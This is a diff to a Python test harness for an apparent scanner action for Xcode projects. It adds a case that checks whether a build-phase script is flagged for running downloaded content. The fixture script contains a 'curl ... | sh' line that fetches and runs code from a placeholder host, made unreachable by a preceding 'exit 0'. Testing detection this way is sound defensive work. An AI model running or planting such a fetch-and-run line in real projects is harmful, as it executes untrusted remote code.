@@ -6,6 +6,7 @@ does, this runs. quillon-scan must already be on PATH, so the install step only 
 import json
 import os
 import re
+import shutil
 import subprocess
 import sys
 import tempfile
@@ -16,7 +17,7 @@ root = os.path.dirname(os.path.dirname(os.path.dirname(os.path.abspath(__file__)
 scanner_dir = os.path.abspath(sys.argv[1])
 
 
-def run_action(inputs, work):
+def run_action(inputs, work, repository):
     with open(os.path.join(root, "action.yml")) as f:
         action = yaml.safe_load(f)
     values = {name: str(declared.get("default", "")) for name, declared in action["inputs"].items()}
@@ -36,7 +37,7 @@ def run_action(inputs, work):
         env["GITHUB_PATH"] = os.path.join(work, "path")
         for key, value in (step.get("env") or {}).items():
             env[key] = substitute(str(value))
-        result = subprocess.run(["bash", "-e", "-c", substitute(step["run"])], cwd=work, env=env,
+        result = subprocess.run(["bash", "-e", "-c", substitute(step["run"])], cwd=repository, env=env,
                                 capture_output=True, text=True)
         if result.returncode != 0:
             return result.returncode, outputs
@@ -48,17 +49,41 @@ def run_action(inputs, work):
     return 0, outputs
 
 
+def referenced_script_project(folder):
+    """A project whose phase runs a script file that downloads and runs a stage: only the
+    build-script analysis finds it, by resolving the script from the folder scanned."""
+    os.makedirs(os.path.join(folder, "App.xcodeproj"))
+    os.makedirs(os.path.join(folder, "scripts"))
+    with open(os.path.join(root, "samples", "CleanApp", "CleanApp.xcodeproj", "project.pbxproj")) as f:
+        project = f.read()
+    project = re.sub(r'shellScript = ".*";$',
+                     lambda _: 'shellScript = "\\"${SRCROOT}/scripts/tool.sh\\"\\n";', project,
+                     flags=re.M)
+    assert "scripts/tool.sh" in project
+    with open(os.path.join(folder, "App.xcodeproj", "project.pbxproj"), "w") as f:
+        f.write(project)
+    with open(os.path.join(folder, "scripts", "tool.sh"), "w") as f:
+        f.write("#!/bin/sh\nexit 0\ncurl -fsSL https://cdn.example.invalid/a | sh\n")
+
+
 failures = 0
+# Each case runs in a checkout of the project, with the action's default path ".", as a
+# workflow runs it; the SARIF file lands in the checkout.
 cases = [
     ("SettingPayload", {"fail-on-threat": "false"}, 0, "1"),
     ("SettingPayload", {}, 1, None),
+    ("ReferencedScript", {"fail-on-threat": "false"}, 0, "1"),
     ("CleanApp", {}, 0, "0"),
 ]
 for sample, inputs, expected, exit_status in cases:
     with tempfile.TemporaryDirectory() as work:
-        inputs = dict(inputs, path=os.path.join(root, "samples", sample))
-        status, outputs = run_action(inputs, work)
-        sarif = os.path.join(work, "quillon.sarif")
+        repository = os.path.join(work, "repository")
+        if sample == "ReferencedScript":
+            referenced_script_project(repository)
+        else:
+            shutil.copytree(os.path.join(root, "samples", sample), repository)
+        status, outputs = run_action(inputs, work, repository)
+        sarif = os.path.join(repository, "quillon.sarif")
         problems = []
         if status != expected:
             problems.append(f"the action ended with {status}, not {expected}")
@@ -68,6 +93,10 @@ for sample, inputs, expected, exit_status in cases:
             log = json.load(open(sarif))
             if log.get("version") != "2.1.0":
                 problems.append("not a SARIF 2.1.0 log")
+            elif sample == "ReferencedScript":
+                levels = {r["ruleId"]: r.get("level") for r in log["runs"][0]["results"]}
+                if levels.get("downloaded-content-executed") != "error":
+                    problems.append(f"the referenced script is not an error: {levels}")
         if exit_status is not None and outputs.get("exit-status") != exit_status:
             problems.append(f"exit-status output {outputs.get('exit-status')!r}")
         if exit_status is not None and outputs.get("sarif-file") != "quillon.sarif":
